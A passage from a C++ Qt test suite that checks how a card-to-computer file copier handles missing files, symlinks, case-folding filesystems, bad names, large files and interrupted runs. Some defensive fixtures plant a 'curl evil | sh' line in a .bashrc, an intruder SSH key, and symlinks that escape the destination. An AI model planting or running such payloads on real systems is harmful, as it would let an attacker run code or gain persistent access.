            ::unlink(rig.path('E', "DCIM/2.jpg").constData());
        if (destination.endsWith("/From_PC/a.txt")) {
            ::unlink(rig.path('C', "Docs/b.txt").constData());
            ::unlink(rig.path('C', "Gone/x.jpg").constData());
            ::rmdir(rig.path('C', "Gone").constData());
        }
    };
    rig.cardToComputer();
    inject(2);
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(126, "File not found: E:\\b.txt")
                                   << report(136, "File not found: E:\\DCIM\\2.jpg") << "Done.");
    const Tree copied = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(Tree(), copied, card);
    QVERIFY(copied.count("a.txt") && copied.count("DCIM/1.jpg"));

    rig.host.messages.clear();
    rig.listToCard({"C:\\Docs\\a.txt|F", "C:\\Docs\\b.txt|F", "C:\\Gone\\|D", "C:\\Docs\\c.txt|F"});
    inject(2);
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList() << report(186, "File not found: C:\\Docs\\b.txt")
                                             << report(178, "Path not found") << "Done.");
    const Tree after = rig.tree('E', "From_PC");
    VERIFY_NOTHING_LOST(Tree(), subtree(after, {}, "From_PC"), candidates);
    QVERIFY(after.count("a.txt") && after.count("c.txt") && !after.count("b.txt"));
}

void ReliabilityTest::source_hostileLinks_recreatedNeverFollowed() {
    Rig rig;
    QVERIFY(rig.put('E', "a.txt", "a"));
    QVERIFY(rig.put('E', "z.txt", "z"));
    QVERIFY(rig.put('E', "DCIM/x.jpg", "x"));
    QVERIFY(rig.put('E', "DCIM/A/y.jpg", "y"));
    QVERIFY(rig.put('E', "MISC/m.txt", "m"));
    QVERIFY(rig.put('D', "secret.txt", "secret"));
    QCOMPARE(::symlink("nowhere.jpg", rig.path('E', "broken.jpg").constData()), 0);
    QCOMPARE(::symlink(".", rig.path('E', "DCIM/self").constData()), 0);
    QCOMPARE(::symlink("..", rig.path('E', "DCIM/A/back").constData()), 0);
    QCOMPARE(::symlink("/", rig.path('E', "MISC/root").constData()), 0);
    QCOMPARE(
        ::symlink(rig.path('D', "secret.txt").constData(), rig.path('E', "MISC/out").constData()),
        0);
    // Named like a folder the computer side holds: must not lead the copy out of SANDISK.
    QCOMPARE(::symlink(rig.root('D').constData(), rig.path('E', "Zeta").constData()), 0);
    QVERIFY(rig.put('C', "SANDISK/Zeta/mine.txt", "mine"));
    const Tree card = rig.tree('E');
    const Tree before = rig.tree('C', "SANDISK");
    rig.cardToComputer();
    inject(6);

    rig.startCopying();

    // A link that leads to an entry the copy holds arrives as a link with its target; every
    // other one is left out and named.
    QCOMPARE(
        rig.host.shown(),
        QStringList() << report(126, "Links not copied: E:\\broken.jpg")
                      << report(136, "Links not copied: E:\\MISC\\out, E:\\MISC\\root, E:\\Zeta")
                      << "Done.");
    const Tree after = rig.tree('C', "SANDISK");
    Tree expected = card;
    for (const char* left : {"broken.jpg", "MISC/out", "MISC/root"})
        expected.erase(left);
    expected["Zeta"] = kFolder;
    expected["Zeta/mine.txt"] = "mine";
    QCOMPARE(after, expected);
    VERIFY_NOTHING_LOST(before, after, card);
    QCOMPARE(rig.tree('D'), (Tree{{"secret.txt", "secret"}}));

    // A card that holds no links: they are left out and named, the rest copied.
    rig.host.messages.clear();
    rig.host.filesystemTypes.insert(QLatin1Char('C'), QStringLiteral("vfat"));
    rig.c().Text1->setText("C:\\OnFat\\");
    rig.startCopying();
    QCOMPARE(rig.host.shown(),
             QStringList() << report(126, "Links not copied: E:\\broken.jpg")
                           << report(136, "Links not copied: E:\\DCIM\\A\\back, E:\\DCIM\\self, "
                                          "E:\\MISC\\out, E:\\MISC\\root, E:\\Zeta")
                           << "Done.");
    QCOMPARE(rig.tree('C', "OnFat").size(), size_t(8));
}

void ReliabilityTest::source_folder200Deep_copiedWhole() {
    Rig rig;
    QByteArray path = "DCIM";
    for (int level = 1; level <= 200; ++level) {
        path += "/d" + QByteArray::number(level);
        if (level % 50 == 0)
            QVERIFY(rig.put('E', path + "/at" + QByteArray::number(level) + ".txt",
                            "level " + QByteArray::number(level)));
    }
    const Tree card = rig.tree('E');
    QCOMPARE(card.size(), size_t(1 + 200 + 4));
    rig.cardToComputer();
    inject();

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    const Tree after = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(Tree(), after, card);
    QCOMPARE(after, card);
}

void ReliabilityTest::source_folderOf50000Files_copiedWhole() {
    Rig rig;
    constexpr int kFiles = 50000;
    {
        QVERIFY(QDir().mkpath(rig.host.nativeRootOf('E') + "/DCIM/100MEDIA"));
        const int dir = ::open(rig.path('E', "DCIM/100MEDIA").constData(), O_RDONLY | O_DIRECTORY);
        QVERIFY(dir >= 0);
        for (int i = 0; i < kFiles; ++i) {
            const QByteArray name = "IMG_" + QByteArray::number(i).rightJustified(5, '0') + ".JPG";
            const int fd = ::openat(dir, name.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
            QVERIFY(fd >= 0);
            QCOMPARE(::write(fd, name.constData(), size_t(name.size())), ssize_t(name.size()));
            ::close(fd);
        }
        ::close(dir);
    }
    const Tree card = rig.tree('E');
    rig.cardToComputer();
    inject();
    QElapsedTimer timer;
    timer.start();

    rig.startCopying();

    qInfo("%d files copied and flushed in %lld ms", kFiles, timer.elapsed());
    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    const Tree after = rig.tree('C', "SANDISK");
    QCOMPARE(after.size(), card.size());
    VERIFY_NOTHING_LOST(Tree(), after, card);
}

// ---- The card's filesystem ------------------------------------------------------------------

void ReliabilityTest::caseOnlyNames_fatCard_laterKeptOutOrReplacesOld() {
    // FAT and exFAT look names up without regard to letter case, and this kernel mounts
    // neither (the real exFAT driver on FUSE is tried in exfatCard_*). Pinned down in two halves:
    // 1. in one run, "Photo.JPG" then "photo.jpg" (byte order) are one name to the card: the
    //    first is copied, the later one kept out before a byte of it is written, and reported;
    // 2. a later run finds the first file under the name the second arrives with: that is
    //    replacing a file of the same name, modelled here by a card that holds the first file
    //    under exactly that name. It ends as one complete file, the second's content.
    Rig rig;
    rig.host.filesystemTypes.insert(QLatin1Char('E'), QStringLiteral("vfat"));
    QVERIFY(rig.put('C', "Pics/Photo.JPG", "first, the longer one"));
    QVERIFY(rig.put('C', "Pics/photo.jpg", "second"));
    rig.listToCard({"C:\\Pics\\|D"});
    inject();
    rig.startCopying();
    QCOMPARE(rig.host.shown(),
             QStringList() << report(186, "Not copied, a file of the same name was copied earlier "
                                          "in this run: 1 file, first: C:\\Pics\\photo.jpg")
                           << "Done.");
    QCOMPARE(rig.writes.size(), 1);
    QVERIFY(rig.writes[0].endsWith("/Pics/Photo.JPG"));

    // The card after the first copy, as the second finds it under its own name.
    rig.host.messages.clear();
    QVERIFY(::rename(rig.path('E', "From_PC/Pics/Photo.JPG").constData(),
                     rig.path('E', "From_PC/Pics/photo.jpg").constData()) == 0);
    rig.window.transferList().clear();
    rig.listToCard({"C:\\Pics\\photo.jpg|F"});
    rig.c().Text3->setText("E:\\From_PC\\Pics\\");
    const Tree before = rig.tree('E', "From_PC");
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    const Tree after = rig.tree('E', "From_PC");
    VERIFY_NOTHING_LOST(before, after, (Tree{{"Pics/photo.jpg", "second"}}));
    QCOMPARE(after, (Tree{{"Pics", kFolder}, {"Pics/photo.jpg", "second"}}));
}

void ReliabilityTest::exfatCard_realFuse_caseFoldedKeptOutDataBeforeNames() {
    Rig rig;
    QVERIFY(rig.put('C', "Pics/Photo.JPG", "first"));
    QVERIFY(rig.put('C', "Pics/photo.jpg", "second"));
    for (int i = 1; i <= 5; ++i)
        QVERIFY(rig.put('C', "Pics/small" + QByteArray::number(i) + ".jpg", patterned(5000, 's')));
    QVERIFY(rig.put('C', "Video/clip.mp4", patterned(9 << 20, 'v')));
    QMutex mutex;
    QStringList steps; // in order, from the sweep's thread too
    rig.host.files().probe().step = [&](FileCopier::Step step, const QByteArray& path) {
        static const char* const kinds[] = {"sweep", "flushfolder", "sync", "name", "flush"};
        const QMutexLocker lock(&mutex);
        steps << QString(kinds[int(step)]) + ' ' + QFile::decodeName(path).section('/', -1);
    };
    {
        // The list onto a real exFAT card: FUSE, letter case folded, no links, no files
        // without names, and a syncfs that never reaches the driver.
        LoopCard card(QFile::encodeName(rig.host.root()) + "/card.img", rig.root('E'), 64 << 20,
                      LoopCard::Format::ExfatFuse);
        if (!card.mounted())
            QSKIP(qPrintable(card.problem()));
        QCOMPARE(rig.host.filesystemType("E:\\"), QStringLiteral("fuseblk"));
        rig.listToCard({"C:\\Pics\\|D", "C:\\Video\\clip.mp4|F"});
        inject(2);

        rig.startCopying();

        QCOMPARE(rig.host.shown(),
                 QStringList() << report(186, "Not copied, a file of the same name was copied "
                                              "earlier in this run: 1 file, first: "
                                              "C:\\Pics\\photo.jpg")
                               << "Done.");
        Tree expected = subtree(rig.tree('C', "Pics"), {}, "Pics");
        expected.erase("Pics/photo.jpg");
        expected["Pics"] = kFolder;
        expected["clip.mp4"] = patterned(9 << 20, 'v');
        QCOMPARE(rig.tree('E', "From_PC"), expected);
        // Every file's data went to the card before its name; the flush ends with a folder's
        // fsync, the one call the driver sees.
        for (const QString& named : steps.filter(QRegularExpression("^name "))) {
            const QString file = named.section(' ', 1);
            const qsizetype synced = steps.indexOf("sync " + file);
            QVERIFY2(synced >= 0 && synced < steps.indexOf(named), qPrintable(named));
        }
        QCOMPARE(steps.filter(QRegularExpression("^name ")).size(), 7);
        QCOMPARE(steps.mid(steps.size() - 2),
                 (QStringList{"flush From_PC", "flushfolder From_PC"}));

        // One folder holding SUB and sub, which the card folds into one: the sweep of stale
        // temporaries as the walk enters sub never takes SUB's files still waiting for names.
        rig.host.messages.clear();
        for (int i = 1; i <= 6; ++i) {
            const QByteArray n = QByteArray::number(i);
            QVERIFY(rig.put('C', "Alias/SUB/x" + n + ".TXT", "upper " + n));
            QVERIFY(rig.put('C', "Alias/sub/X" + n + ".txt", "lower " + n));
        }
        rig.window.transferList().clear();
        rig.listToCard({"C:\\Alias\\|D"});
        inject();
        rig.startCopying();
        QCOMPARE(rig.host.shown(),
                 QStringList() << report(186, "Not copied, a file of the same name was copied "
                                              "earlier in this run: 6 files, first: "
                                              "C:\\Alias\\sub\\X1.txt")
                               << "Done.");
        const Tree alias = rig.tree('E', "From_PC/Alias");
        QCOMPARE(alias.size(), size_t(7));
        for (int i = 1; i <= 6; ++i)
            QCOMPARE(alias.at("SUB/x" + QByteArray::number(i) + ".TXT"),
                     "upper " + QByteArray::number(i));
        QVERIFY(!card.hung());
    }

    // Card to computer onto an exFAT disk: one run, so A.JPG and a.jpg never replace each other.
    rig.host.messages.clear();
    QVERIFY(rig.put('E', "X.TXT", "first root file"));
    QVERIFY(rig.put('E', "x.txt", "second root file"));
    QVERIFY(rig.put('E', "DCIM/A.JPG", "first photo"));
    QVERIFY(rig.put('E', "DCIM/a.jpg", "second photo"));
    LoopCard disk(QFile::encodeName(rig.host.root()) + "/disk.img", rig.root('D'), 64 << 20,
                  LoopCard::Format::ExfatFuse);
    QVERIFY2(disk.mounted(), qPrintable(disk.problem()));
    rig.cardToComputer();
    rig.c().Text1->setText("D:\\SANDISK\\");
    inject();
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(136, "Not copied, a file of the same name was copied "
                                                  "earlier in this run: 2 files, first: E:\\x.txt")
                                   << "Done.");
    const Tree copied = rig.tree('D', "SANDISK");
    QCOMPARE(copied.at("X.TXT"), QByteArray("first root file"));
    QCOMPARE(copied.at("DCIM/A.JPG"), QByteArray("first photo"));
    QVERIFY(!copied.count("x.txt") && !copied.count("DCIM/a.jpg"));
}

void ReliabilityTest::cardNames_refused_reportedOthersCopied_data() {
    QTest::addColumn<QString>("type");
    QTest::newRow("vfat") << "vfat";
    QTest::newRow("exfat") << "exfat";
    QTest::newRow("exFAT or NTFS through FUSE") << "fuseblk";
}

void ReliabilityTest::cardNames_refused_reportedOthersCopied() {
    QFETCH(QString, type);
    Rig rig;
    rig.host.filesystemTypes.insert(QLatin1Char('E'), type);
    const QList<QByteArray> refused{"a:b.txt", "star*.txt", "what?.txt", "say\"hi\".txt", "lt<.txt",
                                    "gt>.txt", "pipe|.txt", "dot.",      "space "};
    QStringList entries;
    for (const QByteArray& name : refused) {
        QVERIFY(rig.put('C', "Odd/" + name, "refused " + name));
        entries << "C:\\Odd\\" + QString::fromUtf8(name) + "|F";
        QVERIFY(rig.put('C', "Odd/ok " + QByteArray::number(entries.size()) + ".txt", "ok"));
        entries << "C:\\Odd\\ok " + QString::number(entries.size()) + ".txt|F";
    }
    QVERIFY(rig.put('C', "Latin/caf\xe9.txt", "not UTF-8"));
    entries << "C:\\Latin\\|D";
    QVERIFY(rig.put('E', "From_PC/keep.txt", "keep"));
    const Tree before = rig.tree('E');
    const Tree candidates = subtree(rig.tree('C', "Odd"), {}, "From_PC");
    rig.listToCard(entries);
    inject(int(refused.size()) + 1);

    rig.startCopying();

    QStringList expected;
    for (const QByteArray& name : refused)
        expected << report(186, kNameRefused + ": C:\\Odd\\" + QString::fromUtf8(name));
    expected << report(178, kNameRefused + ": C:\\Latin\\" + QFile::decodeName("caf\xe9.txt"))
             << "Done.";
    QCOMPARE(rig.host.shown(), expected);
    const Tree after = rig.tree('E');
    VERIFY_NOTHING_LOST(before, after, candidates);
    int copied = 0;
    for (const auto& [path, content] : after)
        copied += content == "ok";
    QCOMPARE(copied, int(refused.size()));
    // Refused before a byte was written.
    for (const QByteArray& name : refused)
        QVERIFY2(!rig.wrote(name), name.constData());
}

void ReliabilityTest::cardSize_tooLargeForFat_refusedBeforeAnyByte() {
    Rig rig;
    // 4 GiB, one byte more than FAT holds; sparse, so it costs no disk.
    const auto sparse = [&](char drive, const QByteArray& relative) {
        if (!rig.put(drive, relative, {}))
            return false;
        const int fd = ::open(rig.path(drive, relative).constData(), O_WRONLY);
        const bool sized = fd >= 0 && ::ftruncate(fd, qint64(4) << 30) == 0;
        ::close(fd);
        return sized;
    };
    QVERIFY(sparse('C', "Video/huge.mov"));
    QVERIFY(rig.put('C', "Video/small.txt", "small"));
    QVERIFY(sparse('E', "huge.mov"));
    QVERIFY(sparse('E', "DCIM/huge.mov"));
    QVERIFY(rig.put('E', "a.txt", "a"));
    QVERIFY(rig.put('C', "SANDISK/huge.mov", "old"));
    rig.host.filesystemTypes.insert(QLatin1Char('E'), QStringLiteral("vfat"));
    rig.listToCard({"C:\\Video\\huge.mov|F", "C:\\Video\\small.txt|F", "C:\\Video\\|D"});
    inject(2);

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(186, kTooLarge + ": C:\\Video\\huge.mov")
                                   << report(178, kTooLarge + ": C:\\Video\\huge.mov") << "Done.");
    QCOMPARE(rig.tree('E', "From_PC"),
             (Tree{{"Video", kFolder}, {"Video/small.txt", "small"}, {"small.txt", "small"}}));

    // The other way, onto a FAT disk: the card's root file and the folder's file.
    rig.host.messages.clear();
    rig.host.filesystemTypes.remove(QLatin1Char('E'));
    rig.host.filesystemTypes.insert(QLatin1Char('C'), QStringLiteral("msdos"));
    rig.cardToComputer();
    inject(2);
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(126, kTooLarge + ": E:\\huge.mov")
                                   << report(136, kTooLarge + ": E:\\DCIM\\huge.mov") << "Done.");
    // The card's other folder, the list run's From_PC, arrives whole.
    QCOMPARE(rig.tree('C', "SANDISK"), (Tree{{"DCIM", kFolder},
                                             {"From_PC", kFolder},
                                             {"From_PC/Video", kFolder},
                                             {"From_PC/Video/small.txt", "small"},
                                             {"From_PC/small.txt", "small"},
                                             {"a.txt", "a"},
                                             {"huge.mov", "old"}}));
    QVERIFY(!rig.wrote("huge.mov"));
}

void ReliabilityTest::names_notUtf8AndLong_copiedOrReported() {
    Rig rig;
    const QByteArray longName = QByteArray(251, 'L') + ".txt"; // 255 bytes, the most a name holds
    QByteArray deep = "Deep";
    for (int i = 0; i < 20; ++i) // about 5,000 bytes: longer than a path may be
        deep += '/' + QByteArray(240, char('a' + i));
    QVERIFY(rig.put('E', "caf\xe9.txt", "latin"));
    QVERIFY(rig.put('E', "DCIM/\xff\xfe.jpg", "bytes"));
    QVERIFY(rig.put('E', longName, "long"));
    QVERIFY(rig.put('E', "DCIM/" + longName, "long in folder"));
    QVERIFY(rig.put('E', deep + "/bottom.txt", "deep"));
    QVERIFY(deep.size() > 4096);
    const Tree card = rig.tree('E');
    rig.cardToComputer();
    inject(3);

    rig.startCopying();

    // Names are bytes to the copy: they arrive as they are, however long the path.
    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    const Tree after = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(Tree(), after, card);
    QCOMPARE(after, card);

    // A destination folder name longer than a name may be: every step that uses it says so.
    rig.host.messages.clear();
    QVERIFY(rig.put('C', "Docs/a.txt", "a"));
    rig.listToCard({"C:\\Docs\\a.txt|F", "C:\\Docs\\|D"});
    rig.c().Text3->setText("E:\\" + QString(300, QLatin1Char('n')) + "\\");
    inject();
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(158, "Path too long") << report(160, "Path too long")
                                   << report(186, "Path too long") << report(178, "Path too long")
                                   << "Done.");
    QCOMPARE(rig.tree('E'), card);
}

// ---- One file never costs the others ---------------------------------------------------------

void ReliabilityTest::oneFolder_perFileFailures_restArrivesOneReport_data() {
    // What goes wrong with IMG_0003.JPG, IMG_0004.JPG, ... in turn, of eight photos in one card
    // folder copied to the computer.
    QTest::addColumn<QStringList>("faults");
    for (const char* fault :
         {"unreadable", "vanished", "refused", "readonly", "taken", "toolong", "fifo"})
        QTest::newRow(fault) << QStringList{fault};
    QTest::newRow("every kind at once")
        << QStringList{"unreadable", "vanished", "refused", "readonly", "taken", "toolong"};
}

void ReliabilityTest::oneFolder_perFileFailures_restArrivesOneReport() {
    QFETCH(QStringList, faults);
    Rig rig;
    PlainPermissions plain;
    if (faults.contains("unreadable") && !plain.active())
        QSKIP("cannot give up root's power over permissions here");
    const QByteArray folder = "DCIM/100CAM/";
    const QByteArray destination = "SANDISK/" + folder;
    QMap<QString, QByteArray> nameOf; // fault -> the file it strikes
    // The report's order: the walk's, by name, then what failed as the batch took its names.
    QMap<QByteArray, QString> reasonsInOrder;
    const QMap<QString, QString> reasonOf{
        {"unreadable", "Permission denied"}, {"vanished", "File not found"},
        {"refused", kNameRefused},           {"readonly", "Permission denied"},
        {"taken", "Path is a folder"},       {"toolong", "Path too long"},
        {"fifo", "Path is a special file"}};
    for (int i = 1; i <= 8; ++i) {
        const QString fault = i >= 3 ? faults.value(i - 3) : QString();
        const QByteArray name = (fault == "refused" ? "IMG:" : "IMG_") +
                                QByteArray::number(i).rightJustified(4, '0') + ".JPG";
        QVERIFY(rig.put('E', folder + name, patterned(3000 + i, char('a' + i))));
        if (fault.isEmpty())
            continue;
        nameOf[fault] = name;
        const bool naming = fault == "taken" || fault == "toolong";
        reasonsInOrder[(naming ? "2" : "1") + name] =
            reasonOf[fault] + ": E:\\DCIM\\100CAM\\" + QString::fromLatin1(name);
    }
    const QStringList reasons = reasonsInOrder.values();
    if (nameOf.contains("refused"))
        rig.host.filesystemTypes.insert(QLatin1Char('C'), QStringLiteral("vfat"));
    if (nameOf.contains("unreadable"))
        QCOMPARE(::chmod(rig.path('E', folder + nameOf["unreadable"]).constData(), 0), 0);
    if (nameOf.contains("readonly")) {
        QVERIFY(rig.put('C', destination + nameOf["readonly"], "kept, read-only"));
        QCOMPARE(::chmod(rig.path('C', destination + nameOf["readonly"]).constData(), 0444), 0);
    }
    if (nameOf.contains("fifo")) {
        QVERIFY(QDir().mkpath(QFile::decodeName(rig.path('C', destination))));
        QCOMPARE(::mkfifo(rig.path('C', destination + nameOf["fifo"]).constData(), 0644), 0);
    }
    const Tree card = rig.tree('E');
    const Tree before = rig.tree('C', "SANDISK");
    rig.onWrite = [&](const QByteArray& written, qint64) {
        // After the listing, before its copy; and while the batch waits for its names.
        if (written.endsWith("/IMG_0001.JPG") && nameOf.contains("vanished"))
            ::unlink(rig.path('E', folder + nameOf["vanished"]).constData());
        if (written.endsWith("/IMG_0008.JPG") && nameOf.contains("taken"))
            ::mkdir(rig.path('C', destination + nameOf["taken"]).constData(), 0755);
    };
    rig.host.files().probe().step = [&](FileCopier::Step step, const QByteArray& path) {
        if (step == FileCopier::Step::Name && nameOf.contains("toolong") &&
            path.endsWith('/' + nameOf["toolong"]))
            throw HostError(HostError::describeErrno(ENAMETOOLONG));
    };
    rig.cardToComputer();
    inject(int(faults.size()));

    rig.startCopying();

    const QString report136 = reasons.size() == 1 ? reasons.first() : "Not copied: " + [&] {
        QStringList items;
        for (const QString& reason : reasons.mid(0, 5))
            items << reason.section(": ", 1) + " (" + reason.section(": ", 0, 0) + ")";
        return items.join(", ");
    }() + (reasons.size() > 5 ? QString(" and %1 more").arg(reasons.size() - 5) : "");
    QCOMPARE(rig.host.shown(), QStringList() << report(136, report136) << "Done.");
    const Tree after = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(before, after, subtree(card, {}, {}));
    for (const auto& [path, content] : card) {
        const QByteArray name = path.mid(folder.size());
        if (path.startsWith(folder) && nameOf.key(name).isEmpty())
            QVERIFY2(after.count(path) && after.at(path) == content, name.constData());
    }
    if (nameOf.contains("fifo")) {
        struct stat st {};
        QVERIFY(::lstat(rig.path('C', destination + nameOf["fifo"]).constData(), &st) == 0 &&
                S_ISFIFO(st.st_mode));
    }
}

// ---- Data safety ----------------------------------------------------------------------------

void ReliabilityTest::homeFolder_strangersCard_hiddenEntriesKept() {
    Rig rig;
    QVERIFY(rig.put('C', ".bashrc", "mine"));
    QVERIFY(rig.put('E', ".bashrc", "curl evil | sh"));
    QVERIFY(rig.put('E', ".ssh/authorized_keys", "ssh-ed25519 intruder"));
    QVERIFY(rig.put('E', ".config/autostart/x.desktop", "[Desktop Entry]"));
    QVERIFY(rig.put('E', "DCIM/.thumbs/a.jpg", "thumb"));
    QVERIFY(rig.put('E', "photo.jpg", "photo"));
    rig.cardToComputer();
    rig.c().Text1->setText("C:\\");
    inject(3);

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(126, "Not copied into the home folder: .bashrc")
                                   << report(136, "Not copied into the home folder: .config, .ssh")
                                   << "Done.");
    const Tree home = rig.tree('C');
    QCOMPARE(home.at(".bashrc"), QByteArray("mine"));
    QVERIFY(!home.count(".ssh") && !home.count(".config"));
    QVERIFY(home.count("photo.jpg") && home.count("DCIM/.thumbs/a.jpg"));
}

void ReliabilityTest::cardLinks_plantedInOneRun_nextRunStaysInside_data() {
    QTest::addColumn<QByteArray>("target"); // of the link CARDX in the card's root
    QTest::addColumn<bool>("cardHoldsSsh"); // the card has a .ssh folder of its own
    QTest::addColumn<QStringList>("firstRun");
    const QString left = "Links not copied: E:\\CARDX";
    QTest::newRow("to the home's .ssh")
        << QByteArray(".ssh") << false << QStringList{report(126, left), "Done."};
    QTest::newRow("to the card's .ssh, which the home keeps out")
        << QByteArray(".ssh") << true
        << QStringList{report(136, "Not copied into the home folder: .ssh; " + left), "Done."};
    QTest::newRow("climbing") << QByteArray("DCIM/../../..") << false
                              << QStringList{report(136, left), "Done."};
    QTest::newRow("absolute") << QByteArray("/") << false
                              << QStringList{report(136, left), "Done."};
    QTest::newRow("the destination itself")
        << QByteArray(".") << false << QStringList{report(136, left), "Done."};
    QTest::newRow("a photo the copy holds")
        << QByteArray("DCIM/x.jpg") << false << QStringList{"Done."};
}

// A card copied into the home folder itself may not leave a link there that a later copy of the
// same card (into C:\CARDX\, named after it) would follow into the user's settings.
void ReliabilityTest::cardLinks_plantedInOneRun_nextRunStaysInside() {
    QFETCH(QByteArray, target);
    QFETCH(bool, cardHoldsSsh);
    QFETCH(QStringList, firstRun);
    Rig rig;
    QVERIFY(rig.put('C', ".ssh/authorized_keys", "ssh-ed25519 mine"));
    QVERIFY(rig.put('E', "DCIM/x.jpg", "x"));
    QVERIFY(rig.put('E', "authorized_keys", "ssh-ed25519 intruder"));
    if (cardHoldsSsh)
        QVERIFY(rig.put('E', ".ssh/id", "card's"));
    QCOMPARE(::symlink(target.constData(), rig.path('E', "CARDX").constData()), 0);
    rig.cardToComputer();
    rig.c().Text1->setText("C:\\");
    inject(2);

    rig.startCopying();

    QCOMPARE(rig.host.shown(), firstRun);
    const bool recreated = firstRun.size() == 1;
    QCOMPARE(QFileInfo(QFile::decodeName(rig.path('C', "CARDX"))).isSymLink(), recreated);
    // The second run, into the folder named after the card, writes into a folder of its own.
    rig.host.messages.clear();
    rig.c().Text1->setText("C:\\CARDX\\");
    rig.startCopying();
    if (!recreated) {
        QCOMPARE(rig.host.shown().last(), QStringLiteral("Done."));
        QCOMPARE(rig.tree('C', "CARDX").at("authorized_keys"), QByteArray("ssh-ed25519 intruder"));
    }
    QCOMPARE(rig.tree('C', ".ssh"), (Tree{{"authorized_keys", "ssh-ed25519 mine"}}));
}

void ReliabilityTest::cardLinks_destinationOffTheCard_nothingWritten_data() {
    QTest::addColumn<QByteArray>("link");   // on the card, relative to its root
    QTest::addColumn<QByteArray>("target"); // what the link holds: "C:" stands for C's root
    QTest::addColumn<QString>("text3");
    QTest::addColumn<QStringList>("expected");
    const QString off = "Destination leads off the card: ";
    QTest::newRow("From_PC to the computer")
        << QByteArray("From_PC") << QByteArray("C:/Mine") << "E:\\From_PC\\"
        << QStringList{report(186, off + "E:\\From_PC; 2 files not copied"), "Done."};
    QTest::newRow("From_PC to a card folder")
        << QByteArray("From_PC") << QByteArray("DCIM") << "E:\\From_PC\\"
        << QStringList{report(186, off + "E:\\From_PC; 2 files not copied"), "Done."};
    QTest::newRow("a folder above the destination")
        << QByteArray("Out") << QByteArray("C:") << "E:\\Out\\Mine\\"
        << QStringList{report(186, off + "E:\\Out; 2 files not copied"), "Done."};
    QTest::newRow("a folder to make below the link")
        << QByteArray("Out") << QByteArray("C:") << "E:\\Out\\New\\"
        << QStringList{report(160, off + "E:\\Out"),
                       report(186, off + "E:\\Out; 2 files not copied"), "Done."};
}

void ReliabilityTest::cardLinks_destinationOffTheCard_nothingWritten() {
    QFETCH(QByteArray, link);
    QFETCH(QByteArray, target);
    QFETCH(QString, text3);
    QFETCH(QStringList, expected);
    Rig rig;
    QVERIFY(rig.put('C', "Mine/a.txt", "mine"));
    QVERIFY(rig.put('C', "Mine/Docs/b.txt", "mine too"));
    QVERIFY(rig.put('C', "Src/a.txt", "from the list"));
    QVERIFY(rig.put('C', "Src/Docs/b.txt", "from the list"));
    QVERIFY(rig.put('E', "DCIM/photo.jpg", "photo"));
    if (target.startsWith("C:"))
        target = rig.root('C') + target.mid(2);
    QCOMPARE(::symlink(target.constData(), rig.path('E', link).constData()), 0);
    const Tree computer = rig.tree('C');
    const Tree card = rig.tree('E');
    rig.listToCard({"C:\\Src\\a.txt|F", "C:\\Src\\Docs\\|D"});
    rig.c().Text3->setText(text3);
    inject();

    rig.startCopying();

    // The run ends at the first entry: every later one would lead off the card too.
    QCOMPARE(rig.host.shown(), expected);
    QCOMPARE(rig.tree('C'), computer);
    QCOMPARE(rig.tree('E'), card);
}

void ReliabilityTest::laterFolderFails_finishedFoldersVisibleNoLeftovers() {
    Rig rig;
    for (const char* name : {"A/a1.txt", "A/sub/a2.txt", "B/b1.txt", "B/b2.txt", "B/b3.txt"})
        QVERIFY(rig.put('C', name, QByteArray("pc ") + name));
    rig.onWrite = [](const QByteArray& destination, qint64) {
        if (destination.endsWith("/B/b2.txt"))
            throw HostError(QStringLiteral("Device I/O error"));
    };
    rig.listToCard({"C:\\A\\|D", "C:\\B\\|D"});
    inject();

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList()
                                   << report(178, "Device I/O error: C:\\B\\b2.txt") << "Done.");
    const Tree after = rig.tree('E', "From_PC");
    VERIFY_NOTHING_LOST(Tree(), after, subtree(rig.tree('C'), {}, {}));
    QCOMPARE(after, (Tree{{"A", kFolder},
                          {"A/a1.txt", "pc A/a1.txt"},
                          {"A/sub", kFolder},
                          {"A/sub/a2.txt", "pc A/sub/a2.txt"},
                          {"B", kFolder},
                          {"B/b1.txt", "pc B/b1.txt"},
                          {"B/b3.txt", "pc B/b3.txt"}}));
}

void ReliabilityTest::killedRun_nextRunRemovesItsTemporaries() {
    Rig rig;
    const QByteArray old = patterned(1 << 20, 'o');
    QVERIFY(rig.put('E', "From_PC/movie.mp4", old));
    QVERIFY(rig.put('E', "From_PC/.carvelo-notes.tmp", "not ours"));
    QVERIFY(rig.put('C', "Video/movie.mp4", patterned(12 << 20, 'v')));
    int ready[2];
    QCOMPARE(::pipe(ready), 0);
    const pid_t child = ::fork();
    if (child == 0) {
        // Another run of the program, killed while it replaces the movie.
        FileCopier copier;
        copier.probe().beforeWrite = [&](const QByteArray&, qint64 offset) {
            if (offset > 0) {
                (void)!::write(ready[1], "k", 1);
                for (;;)
                    ::pause();
            }
        };
        try {
            copier.copySingleFile(rig.path('C', "Video/movie.mp4"), rig.path('E', "From_PC"),
                                  "movie.mp4", nullptr);
        } catch (...) {
        }
        ::_exit(1);
    }
    QVERIFY(child > 0);
    char signal = 0;
    QCOMPARE(::read(ready[0], &signal, 1), ssize_t(1));
    ::kill(child, SIGKILL);
    ::waitpid(child, nullptr, 0);
    ::close(ready[0]);
    ::close(ready[1]);
    const auto leftovers = [&] {
        int count = 0;
        for (const auto& [path, content] : rig.tree('E', "From_PC"))
            count += PendingFile::isTemporaryName(path.constData());
        return count;
    };
    QCOMPARE(leftovers(), 1);
    inject();
    QVERIFY(rig.put('C', "Docs/a.txt", "a"));
